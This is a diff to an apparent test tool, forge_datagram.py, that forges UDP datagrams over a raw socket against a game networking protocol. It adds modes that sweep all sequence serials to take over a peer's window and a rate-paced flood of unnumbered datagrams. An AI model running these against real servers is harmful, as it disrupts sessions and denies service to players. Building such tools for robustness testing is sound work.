@@ -17,8 +17,18 @@ forger on the network can: through a raw socket, so it needs root (CAP_NET_RAW).
               65,535 of that numbered message, one with each serial, paced as closeall, from 0x8000
               up, then from 1 up to 0x7FFF: what a forger who takes every serial of a peer's window
               sends, ending half the serial space from where the peer's serials began
+  numberedall:ID
+              the transport ID (hexadecimal) with the game ID and 8 zero bytes, swept as keepaliveall
+              (0xF00D, 0xF010, 0xFFFF: IDs the peer never sends numbered, or no row lists), 64
+              every 10 ms
+  engineall   an engine message of ID 0x8001 (the 20-byte header, data size 0), swept as numberedall:
+              well-formed, so its serials are taken, and the sweep ends half the serial space away
+  flood:ID    count unnumbered datagrams of the transport ID (hexadecimal) with the game ID and 8 zero
+              bytes, at [rate] a second (default 500)
   netsim      NETSIM_SETTINGS with serial 0: a latency of 4000 ms and every datagram dropped (20 bytes)
   enumhosts   ENUMHOSTS with a good checksum and lobby byte 1 (20 bytes), count times (default 1)
+
+  forge_datagram.py <source port> <destination port> <kind> [count] [rate]
 
 Exits 2 when a raw socket cannot be opened (not root), 0 when the datagram went.
 """
@@ -54,7 +64,17 @@ NUMBERED = {
 }
 
 
+def half_space_sweep(payload):
+    return [datagram(serial, payload) for serial in list(range(0x8000, 0x10000)) + list(range(1, 0x8000))]
+
+
 def forged_all(kind, count):
+    if kind.startswith("numberedall:"):
+        return half_space_sweep(struct.pack("<HH8x", int(kind.split(":")[1], 16), GAME_ID))
+    if kind == "engineall":
+        return half_space_sweep(struct.pack("<H14xI", 0x8001, 0))
+    if kind.startswith("flood:"):
+        return [datagram(0, struct.pack("<HH8x", int(kind.split(":")[1], 16), GAME_ID))] * count
     if kind == "closesweep":
         return [close(serial) for serial in range(1, 0x10000, 64)]
     if kind == "rejectsweep":
@@ -86,14 +106,24 @@ def forged(kind):
 def main():
     source, destination, kind = int(sys.argv[1]), int(sys.argv[2]), sys.argv[3]
     count = int(sys.argv[4]) if len(sys.argv) > 4 else 1
+    rate = float(sys.argv[5]) if len(sys.argv) > 5 else 500.0
+    swept = kind == "closeall" or kind in NUMBERED or kind.startswith("numberedall:") or kind == "engineall"
+    start = time.monotonic()
+    # The new sweeps go at twice the pace: a server reads that many without the kernel dropping most.
+    fast = kind.startswith("numberedall:") or kind == "engineall"
     payloads = forged_all(kind, count)
     try:
         sock = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_UDP)
     except PermissionError:
         return 2
     for index, payload in enumerate(payloads):
-        if (kind == "closeall" or kind in NUMBERED) and index and index % 32 == 0:
+        if swept and index and index % (64 if fast else 32) == 0:
             time.sleep(0.01)
+        if kind.startswith("flood:"):
+            # Paced against the clock, so that a slow loop does not lower the rate.
+            wait = start + index / rate - time.monotonic()
+            if wait > 0:
+                time.sleep(wait)
         # A UDP checksum of 0 means none, which IPv4 allows.
         header = struct.pack("!HHHH", source, destination, 8 + len(payload), 0)
         while True:
